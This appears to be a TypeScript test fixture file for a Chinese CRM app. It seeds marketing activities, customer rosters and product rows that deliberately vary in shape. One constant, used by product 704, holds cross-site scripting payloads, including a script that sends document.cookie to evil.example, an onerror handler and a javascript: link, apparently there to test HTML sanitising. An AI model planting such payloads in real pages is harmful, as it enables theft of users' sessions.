/**
 * Marketing activities with their customer rosters, and products. Activities carry every
 * status shape (1, "running", 2, "0", 0, none), amounts of 0, "0.00" and more, owners as a
 * name, a record or a bare id, and go with or without a venue; the activity 901 has a roster
 * of 12 entries (more than a page). Products are on sale as 1 or "1", off sale as 0 or
 * unset, and describe themselves in HTML: paragraphs, the four entities, nothing but tags,
 * and one of hostile markup.
 */

const owner = (id: string, user_name: string, nickname: string) => ({ id, user_name, nickname })

/**
 * Rows differ on purpose in which keys they have and in the type of their values, so a reader must
 * cope with a missing key as well as an empty one. Beyond the shapes listed at the top, 907 has
 * its status as the text 进行中 and 908 has 3, while 905 has a `null` amount and 906 a numeric
 * string. Times vary too: 904 has no end, 906 no start, and 905 carries dates without a time of
 * day. Filling these gaps for tidiness would remove the cases the rows stand for.
 */
export const activities = () => [
  {
    id: '901', activity_name: '2026 春季智能制造沙龙', activity_type: '4', activity_status: 1, activity_money: 15000,
    activity_address: '杭州国际博览中心 2 号厅', user_id: owner('1', '林晓雯', '晓雯'), user_name: '林晓雯', assist_ids: '2,3', assist_name: '张伟,王芳',
    start_time: '2026-04-10 14:00:00', end_time: '2026-04-10 17:00:00', remark: '面向制造业重点客户的季度沙龙，邀请 30 家客户参加，会后安排产线参观。',
    id_insert_date: '2026-03-02 09:20:00',
  },
  {
    id: '902', activity_name: '工业互联网线上直播课', activity_type: '2', activity_status: 'running', activity_money: '0.00',
    user_id: owner('3', '王芳', '芳芳'), user_name: '', assist_name: '', start_time: '2026-03-20 19:30:00', end_time: '2026-03-20 21:00:00', remark: '',
    id_insert_date: '2026-03-01 15:00:00',
  },
  {
    id: '903', activity_name: '2025 秋季展会复盘会', activity_type: '1', activity_status: 2, activity_money: 0, activity_address: '公司 3 楼大会议室',
    user_name: '张伟', start_time: '2025-11-05 09:00:00', end_time: '2025-11-05 11:30:00', remark: '总结秋季展会获客情况。',
    id_insert_date: '2026-02-26 11:00:00',
  },
  {
    id: '904', activity_name: '华东区渠道伙伴招募会', activity_type: '1', activity_status: '0', activity_money: 86000, activity_address: '上海国际会议中心 5 楼',
    user_id: '2', start_time: '2026-05-18 09:00:00', end_time: '', id_insert_date: '2026-02-20 10:30:00',
  },
  {
    id: '905', activity_name: '五月新品邮件推广', activity_type: '5', activity_status: 0, activity_money: null,
    user_id: owner('5', '陈静', '静静'), user_name: '陈静', assist_name: '林晓雯', start_time: '2026-05-06', end_time: '2026-05-31', id_insert_date: '2026-02-18 16:40:00',
  },
  {
    id: '906', activity_name: '客户答谢晚宴', activity_money: '32000.50', activity_address: '杭州西湖国宾馆紫薇厅',
    start_time: '', end_time: '2026-06-20 21:00:00', remark: '筹备中，场地已预订。', id_insert_date: '2026-02-12 09:00:00',
  },
  {
    id: '907', activity_name: '2026 年度长三角智能制造与工业互联网产业发展高峰论坛暨新品发布会', activity_type: '3', activity_status: '进行中', activity_money: 120000,
    activity_address: '苏州国际博览中心 B 馆', user_id: '1', user_name: '林晓雯', assist_ids: '4', assist_name: '李强',
    start_time: '2026-03-08 09:00:00', end_time: '2026-03-10 17:00:00', id_insert_date: '2026-02-05 14:00:00',
  },
  {
    id: '908', activity_name: '元宵节客户茶话会', activity_type: '4', activity_status: 3, activity_money: 5000, user_id: owner('2', '张伟', '阿伟'),
    start_time: '2026-03-03 14:00:00', end_time: '2026-03-03 16:00:00', remark: '因场地问题取消。', id_insert_date: '2026-01-28 10:00:00',
  },
]

/**
 * Only the contact's name is required. Ids are not part of the seed; `rosterOf` assigns them by
 * position.
 */
interface RosterSeed {
  contact: string
  mobile?: string
  telephone?: string
  email?: string
  remark?: string
  /** A customer of the seeds, by its number (201 …); the answers show it as a record. */
  customer?: string
}

/**
 * Twelve entries, ten of them linked to a customer; 顾言 and 蒋涛 are not. The ways to reach someone
 * vary as well: 顾言 has just a telephone and 冯雪 just an email address. Reordering the list changes
 * which person gets which id.
 */
const SALON: RosterSeed[] = [
  { contact: '周建国', mobile: '13812345601', telephone: '0571-88001001', email: 'zhoujg@mingyuan.example', customer: '201', remark: '带两位工程师参加' },
  { contact: '沈佳怡', mobile: '13700001104', email: 'shenjy@xixi.example', customer: '204' },
  { contact: '郑小川', mobile: '13700001107', customer: '207', remark: '需要停车位' },
  { contact: '许文', mobile: '13700001106', telephone: '0571-86002002', customer: '206' },
  { contact: '陈立', mobile: '13700001108', customer: '208' },
  { contact: '顾言', telephone: '0571-85003003' },
  { contact: '冯雪', email: 'fengxue@liangpin.example', customer: '210' },
  { contact: '褚明', mobile: '13700001113', customer: '213' },
  { contact: '卫红', mobile: '13700001112', customer: '212' },
  { contact: '蒋涛', mobile: '13700001115', email: 'jiangtao@linping.example' },
  { contact: '韩梅', mobile: '13700001116', customer: '216', remark: '第一次参加' },
  { contact: '杨帆', mobile: '13700001120', customer: '220' },
]

/**
 * A short roster to contrast with the one above: one entry linked to customer 202, and one with
 * neither a customer nor a phone number.
 */
const LIVE: RosterSeed[] = [
  { contact: '吴海', mobile: '13912345603', customer: '202' },
  { contact: '朱琳', email: 'zhulin@zhijiang.example' },
]

/**
 * Numbers the entries from `firstId` in list order and ties them to the activity through
 * `main_id`. Absent fields become empty strings, so roster rows all have the same keys, unlike the
 * activities. `customer_name` stays empty even for a linked entry; the link is the id in
 * `customer_id`, and the name has to be looked up from it. For 周建国 that gives id 9101, `main_id`
 * 901 and `customer_id` 201.
 */
const rosterOf = (mainId: string, firstId: number, seeds: RosterSeed[]) =>
  seeds.map((s, i) => ({
    id: String(firstId + i),
    main_id: mainId,
    customer_id: s.customer ?? '',
    customer_name: '',
    contact_name: s.contact,
    mobile: s.mobile ?? '',
    telephone: s.telephone ?? '',
    email: s.email ?? '',
    remark: s.remark ?? '',
  }))

/**
 * Both rosters share one table, so their id ranges must not meet. The first takes 9101 to 9112 and
 * the second starts at 9201, which leaves the first room for 100 entries.
 */
export const activityCustomers = () => [...rosterOf('901', 9101, SALON), ...rosterOf('902', 9201, LIVE)]

/** A description that tries to act on the app: a script, an event attribute, a script link. */
export const HOSTILE_DESCRIPTION = [
  '<h3>产品亮点</h3>',
  '<p>支持 <strong>Modbus</strong> 与 <em>OPC UA</em>，响应时间 &lt;5ms&gt;。</p>',
  '<ul><li>防护等级 IP65</li><li>工作温度 -20&nbsp;~&nbsp;60 °C</li></ul>',
  '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>',
  '<img src="data:image/gif;base64,R0lGODlh" onerror="alert(\'图片\')" alt="">',
  '<p><a href="javascript:alert(\'链接\')">点击查看规格书</a></p>',
].join('')

/**
 * Prices come as a number, as the string "2600.00" in 707, as 0 in 703 and as `null` in 709, which
 * also has no name, type or unit. Product 705 has no `is_online` key, and its description is not
 * an empty string although it shows no text once the tags are gone; 707 is the one with a name and
 * a truly empty description. 704 takes its description from the exported constant above, so an
 * edit there changes this row too.
 */
export const products = () => [
  {
    id: '701', c_name: '智能产线控制器 K3', goods_no: 'CP-K3-001', price: 28800, c_type: '1', c_unit: '台', is_online: 1, user_id: '1',
    c_desc: '<p>适配主流 PLC 的产线控制器。</p><p>支持 Modbus &amp; OPC UA，响应 &lt;5ms&gt;，端口&nbsp;×&nbsp;8。</p>',
    id_insert_date: '2026-02-20 10:00:00',
  },
  {
    id: '702', c_name: '工业视觉检测相机 V2', goods_no: 'CP-V2-002', price: 16500, c_type: '1', c_unit: '台', is_online: '1', user_id: '3',
    c_desc: '<p>500 万像素全局快门。</p><p>内置缺陷检测算法，<b>无需</b>工控机。</p>', id_insert_date: '2026-02-18 14:30:00',
  },
  {
    id: '703', c_name: '边缘计算网关 E1', goods_no: 'CP-E1-003', price: 0, c_type: '1', c_unit: '台', is_online: 0, user_id: '1',
    c_desc: '<p>样机，价格另议。</p>', id_insert_date: '2026-02-16 09:15:00',
  },
  {
    id: '704', c_name: '安全测试样品', goods_no: 'CP-TEST-004', price: 1, c_type: '3', c_unit: '件', is_online: 0, user_id: '1',
    c_desc: HOSTILE_DESCRIPTION, id_insert_date: '2026-02-15 08:00:00',
  },
  {
    id: '705', c_name: '设备远程运维服务（年）', goods_no: 'SV-OPS-005', price: 36000, c_type: '3', c_unit: '年', user_id: '2',
    c_desc: '<p> </p><br/><p>&nbsp;</p>', id_insert_date: '2026-02-12 11:20:00',
  },
  {
    id: '706', c_name: 'MES 系统标准版', goods_no: 'SW-MES-006', price: 198000, c_type: '2', c_unit: '套', is_online: 1, user_id: '1',
    c_desc: '<p>覆盖计划、排产、报工与质量追溯。</p><p>支持 50 个并发用户。</p>', id_insert_date: '2026-02-10 16:00:00',
  },
  {
    id: '707', c_name: 'RFID 读写器 R5', goods_no: 'CP-R5-007', price: '2600.00', c_type: '1', c_unit: '台', is_online: 0, user_id: '2',
    c_desc: '', id_insert_date: '2026-02-08 10:40:00',
  },
  {
    id: '708', c_name: '智能电表 M3', goods_no: 'CP-M3-008', price: 980, c_type: '1', c_unit: '只', is_online: 1, user_id: '3',
    c_desc: '<p>三相四线，支持远程抄表。</p>', id_insert_date: '2026-02-06 13:00:00',
  },
  {
    id: '709', c_name: '', goods_no: 'CP-NEW-009', price: null, c_type: '', c_unit: '', is_online: 0, user_id: '1', c_desc: '', id_insert_date: '2026-02-04 09:00:00',
  },
  {
    id: '710', c_name: '温湿度传感器 T1', goods_no: 'CP-T1-010', price: 360, c_type: '1', c_unit: '只', is_online: 0, user_id: '5',
    c_desc: '<p>精度 ±0.3 °C / ±2%RH。</p>', id_insert_date: '2026-02-02 15:30:00',
  },
]
